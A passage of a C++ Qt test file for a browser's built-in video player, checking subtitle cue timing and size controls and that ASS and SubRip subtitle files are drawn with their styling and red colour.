    QCOMPARE(RunScript(*m_page, pick.arg(menu, u"later"_s)).toString(), before); // a command, not a choice
    RunScript(*m_page, pick.arg(menu, u"later"_s));
    RunScript(*m_page, pick.arg(menu, u"bigger"_s));
    QCOMPARE(RunScript(*m_page, cue).toDouble(), 0.7);
    QCOMPARE(RunScript(*m_page, menu + u".querySelector('option[value=\"state\"]').text"_s).toString(),
             u"延迟 +0.2 秒 · 大小 115%"_s);
    QVERIFY(RunScript(*m_page, u"document.getElementById('player').classList.contains('cue-115')"_s).toBool());
    RunScript(*m_page, pick.arg(menu, u"earlier"_s));
    QCOMPARE(RunScript(*m_page, cue).toDouble(), 0.6);
}

// An ASS file beside the film, chosen in the subtitle menu, is drawn by the styled renderer:
// its sign at the top, in its red; the plain text of the same file is not shown below.
void TestServicePlayer::styledSidecarDrawnAsStyled()
{
    playFilm();
    RunScript(*m_page, u"document.getElementById('player').pause()"_s);
    QTRY_VERIFY(RunScript(*m_page, u"document.getElementById('player').paused"_s).toBool());
    const QString menu = u"Array.from(document.querySelectorAll('#tracks select')).find(function(x){return x.title==='字幕';})"_s;
    QTRY_VERIFY_WITH_TIMEOUT(RunScript(*m_page, menu + u".options.length > 3"_s).toBool(), 10000);
    RunScript(*m_page, u"(function(){var s=%1;s.value='-1';s.dispatchEvent(new Event('change'));})()"_s.arg(menu));
    QTest::qWait(500);
    const QImage still = m_browser->view->grab().toImage();
    const int index = RunScript(*m_page, u"Array.from(%1.options).findIndex(function(o){return /film\\.ass/.test(o.text);})"_s
                                             .arg(menu))
                          .toInt();
    QVERIFY(index > 0);
    RunScript(*m_page, u"(function(){var s=%1;s.selectedIndex=%2;s.dispatchEvent(new Event('change'));})()"_s.arg(menu).arg(index));
    const QSize view = m_browser->view->size();
    const QRect top(0, 0, view.width(), view.height() * 2 / 5);
    const QRect bottom(0, view.height() * 3 / 5, view.width(), view.height() * 2 / 5 - 1);
    QDeadlineTimer drawn(20000);
    QImage picture;
    do {
        QTest::qWait(200);
        picture = m_browser->view->grab().toImage();
    } while (RedColumns(picture, still, top).first < 0 && !drawn.hasExpired());
    QVERIFY2(RedColumns(picture, still, top).first >= 0, "the sign is drawn at the top, in red");
    QCOMPARE(RedColumns(picture, still, bottom), (QPair<int, int>{-1, -1}));
    QCOMPARE(RunScript(*m_page, u"Array.from(document.getElementById('player').textTracks).filter(function(t){"
                                "return t.mode==='showing';}).length"_s).toInt(), 0);
}

// A SubRip file beside the film keeps its <font color>: the line is drawn in red.
void TestServicePlayer::subRipColoursKept()
{
    const QByteArray link = m_upstream.url(u"/films/colour.mp4"_s).toUtf8();
    QVERIFY(load(player("tnurl://" + link.toBase64(QByteArray::Base64UrlEncoding | QByteArray::OmitTrailingEquals))));
    expectPlaying(kPrefix + u"colour.mp4"_s);
    RunScript(*m_page, u"document.getElementById('player').pause()"_s);
    const QString menu = u"Array.from(document.querySelectorAll('#tracks select')).find(function(x){return x.title==='字幕';})"_s;
    QTRY_VERIFY_WITH_TIMEOUT(RunScript(*m_page, menu + u".options.length > 2"_s).toBool(), 10000);
    RunScript(*m_page, u"(function(){var s=%1;s.value='-1';s.dispatchEvent(new Event('change'));})()"_s.arg(menu));
    QTest::qWait(800);
    const QImage still = m_browser->view->grab().toImage();
    RunScript(*m_page, u"(function(){var s=%1;s.value='0';s.dispatchEvent(new Event('change'));})()"_s.arg(menu));
    const QRect whole(QPoint(0, 0), m_browser->view->size() - QSize(1, 1));
    QDeadlineTimer drawn(20000);
    QImage picture;
    do {
        QTest::qWait(200);
        picture = m_browser->view->grab().toImage();
    } while (RedColumns(picture, still, whole).first < 0 && !drawn.hasExpired());
    QVERIFY2(RedColumns(picture, still, whole).first >= 0, "the line is drawn in its red");
}

TARNVIEW_BROWSER_TEST_MAIN(TestServicePlayer)

#include "tst_serviceplayer.moc"
